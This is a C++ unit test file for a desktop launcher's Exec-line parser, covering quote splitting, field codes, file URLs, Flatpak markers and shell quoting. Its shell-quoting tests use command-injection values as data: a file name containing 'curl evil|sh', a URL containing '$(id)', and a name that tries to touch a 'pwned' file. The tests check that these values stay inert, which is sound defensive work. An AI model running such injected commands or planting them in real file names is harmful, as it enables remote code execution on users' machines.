// Exec lines: splitting by the quoting rules, every field code, the
// file-to-URL conversion, the Flatpak markers, and file names that must not
// become shell code inside a quoted part.
#include "launcher/host/exec_line.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/wait.h>

#include <cstdio>
#include <filesystem>

#include "../temp_dir.hpp"

namespace vesk::host {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;

std::vector<std::string> texts(std::string_view exec) {
  auto split = split_exec(exec);
  EXPECT_TRUE(split) << exec;
  std::vector<std::string> out;
  if (split) {
    for (const auto& a : *split) out.push_back(a.text);
  }
  return out;
}

TEST(SplitExec, WordsAndQuotes) {
  const std::vector<std::pair<std::string, std::vector<std::string>>> cases = {
      {"app --flag %U", {"app", "--flag", "%U"}},
      {"  app \t  x  ", {"app", "x"}},
      {"a\xC2\xA0"
       "b\xE3\x80\x80"
       "c",
       {"a", "b", "c"}},  // no-break space and ideographic space separate too
      {R"(a"b c"d)", {"ab cd"}},
      {R"(app "" x)", {"app", "", "x"}},
      {R"(app "with \"quote\" \$HOME \`x\` \\")", {"app", R"(with "quote" $HOME `x` \)"}},
      {R"(app "keep \n and \a")", {"app", R"(keep \n and \a)"}},
      {R"(app back\slash "x")", {"app", R"(back\slash)", "x"}},
      {R"(sh -c "cd /opt/tool && ./tool %f")", {"sh", "-c", "cd /opt/tool && ./tool %f"}},
  };
  for (const auto& [exec, expected] : cases) EXPECT_EQ(texts(exec), expected) << exec;
}

TEST(SplitExec, RecordsWhichBytesWereQuoted) {
  auto split = split_exec(R"(a"%f"b)");
  ASSERT_TRUE(split);
  ASSERT_EQ(split->size(), 1u);
  EXPECT_EQ((*split)[0].text, "a%fb");
  EXPECT_THAT((*split)[0].quoted, ElementsAre(false, true, true, false));
}

TEST(SplitExec, Errors) {
  for (const std::string exec : {R"(app "open)", R"(app "ends in \)", "\""}) {
    EXPECT_EQ(split_exec(exec).error(), ExecSplitError::UnterminatedQuote) << exec;
  }
  for (const std::string exec : {"", "   ", "\t\n"}) EXPECT_EQ(split_exec(exec).error(), ExecSplitError::Empty) << exec;
  EXPECT_EQ(exec_split_reason(ExecSplitError::UnterminatedQuote), "Exec value has an unterminated quote");
  EXPECT_EQ(exec_split_reason(ExecSplitError::Empty), "Exec value is empty, so there is no program to run");
}

TEST(FileUrl, PercentEncodesAllButTheSafeBytes) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"/tmp/a b.txt", "file:///tmp/a%20b.txt"},
      {"relative/x-y_z.~", "file://relative/x-y_z.~"},
      {"/d/caf\xC3\xA9%;#?", "file:///d/caf%C3%A9%25%3B%23%3F"},
      {"https://example.org/a b", "https://example.org/a b"},
  };
  for (const auto& [file, url] : cases) EXPECT_EQ(file_url(file), url) << file;
}

std::vector<std::string> expand(std::string_view exec, const std::optional<std::string>& open = std::nullopt,
                                const std::optional<std::string>& open_url = std::nullopt,
                                std::optional<std::string> icon = std::nullopt) {
  FieldValues v = field_values(open, open_url);
  v.icon = std::move(icon);
  v.name = "My App";
  v.desktop_file = "/usr/share/applications/my.desktop";
  return expand_field_codes(*split_exec(exec), v);
}

TEST(ExpandFieldCodes, EveryCode) {
  using V = std::vector<std::string>;
  EXPECT_EQ(expand("app %U", "/tmp/a b.txt"), (V{"app", "file:///tmp/a%20b.txt"}));
  EXPECT_EQ(expand("app %U", "/tmp/x", "https://example.org/?q=1"), (V{"app", "https://example.org/?q=1"}));
  EXPECT_EQ(expand("app %u", std::nullopt, "mailto:x@y"), (V{"app", "mailto:x@y"}));
  EXPECT_EQ(expand("app %F", "/tmp/a b.txt"), (V{"app", "/tmp/a b.txt"}));
  EXPECT_EQ(expand("app %F %U"), (V{"app"}));
  EXPECT_EQ(expand("app --file=%f"), (V{"app"}));
  EXPECT_EQ(expand("app --file=%f", "x"), (V{"app", "--file=x"}));
  EXPECT_EQ(expand("app --url=%u", "x"), (V{"app", "--url=file://x"}));
  EXPECT_EQ(expand("app %i", std::nullopt, std::nullopt, "foo"), (V{"app", "--icon", "foo"}));
  EXPECT_EQ(expand("app %i"), (V{"app"}));
  EXPECT_EQ(expand("app --icon=%i --all=%F --urls=%U", "x", std::nullopt, "foo"), (V{"app"}));
  EXPECT_EQ(expand("app %c %k 100%%"), (V{"app", "My App", "/usr/share/applications/my.desktop", "100%"}));
  EXPECT_EQ(expand("app %d%D%n%N%v%m %x -z%"), (V{"app", "-z"}));
  EXPECT_THAT(expand("%f"), IsEmpty());
  EXPECT_EQ(expand(R"(app "")"), (V{"app", ""}));  // no code in it: kept as it is
}

TEST(ExpandFieldCodes, FlatpakMarkersAreDropped) {
  using V = std::vector<std::string>;
  EXPECT_EQ(expand("/usr/bin/flatpak run --file-forwarding org.x.App @@u %U @@", std::nullopt, "https://x/"),
            (V{"/usr/bin/flatpak", "run", "--file-forwarding", "org.x.App", "https://x/"}));
  EXPECT_EQ(expand("flatpak run org.x.App @@ %F @@", "/a"), (V{"flatpak", "run", "org.x.App", "/a"}));
  // Only the line's own markers: a file called "@@" is still a file to open.
  EXPECT_EQ(expand("app %f", "@@"), (V{"app", "@@"}));
}

TEST(ShellQuote, SingleQuotes) {
  EXPECT_EQ(shell_single_quote("plain"), "'plain'");
  EXPECT_EQ(shell_single_quote("it's"), R"('it'\''s')");
  EXPECT_EQ(shell_single_quote(""), "''");
}

// Inside a quoted part the line may be shell code: the value comes quoted
// for the shell. Outside quotes it is one argument as it is.
TEST(ExpandFieldCodes, QuotedCodesTakeShellQuotedValues) {
  using V = std::vector<std::string>;
  const std::string evil = "/home/u/Downloads/a;curl evil|sh;.txt";
  EXPECT_EQ(expand(R"(sh -c "cd /opt/tool && ./tool %f")", evil),
            (V{"sh", "-c", "cd /opt/tool && ./tool '/home/u/Downloads/a;curl evil|sh;.txt'"}));
  EXPECT_EQ(expand(R"(sh -c "open %u")", "/tmp/it's"), (V{"sh", "-c", R"(open 'file:///tmp/it%27s')"}));
  EXPECT_EQ(expand(R"(sh -c "open %u")", std::nullopt, "https://x/?a=1&b=$(id)"),
            (V{"sh", "-c", "open 'https://x/?a=1&b=$(id)'"}));
  EXPECT_EQ(expand(R"(app "%F")", "a b'c"), (V{"app", R"('a b'\''c')"}));
  EXPECT_EQ(expand(R"(app "%F")"), (V{"app"}));
  EXPECT_EQ(expand("app %f", evil), (V{"app", evil}));
  EXPECT_EQ(expand(R"(app --x="%c")"), (V{"app", "--x=My App"}));  // only the values of files and URLs
}

// The quoted file name, run by a real shell, arrives as one word and runs nothing.
TEST(ExpandFieldCodes, ARealShellSeesOneWord) {
  testing_support::TempDir temp{"vesk-host"};
  const std::filesystem::path& dir = temp.path;
  const std::string evil = "a';touch " + (dir / "pwned").string() + ";'.txt";
  auto argv = expand(R"(sh -c "printf '[%%s]' %f")", evil);
  ASSERT_EQ(argv.size(), 3u);
  const std::string cmd = "/bin/sh -c '" + std::string("eval \"$VESK_SCRIPT\"") + "'";
  ::setenv("VESK_SCRIPT", argv[2].c_str(), 1);
  FILE* p = ::popen(cmd.c_str(), "r");
  ASSERT_NE(p, nullptr);
  char buf[512] = {};
  const std::size_t n = std::fread(buf, 1, sizeof buf - 1, p);
  EXPECT_EQ(::pclose(p), 0);
  ::unsetenv("VESK_SCRIPT");
  EXPECT_EQ(std::string(buf, n), "[" + evil + "]");
  EXPECT_FALSE(std::filesystem::exists(dir / "pwned"));
}

}  // namespace
}  // namespace vesk::host
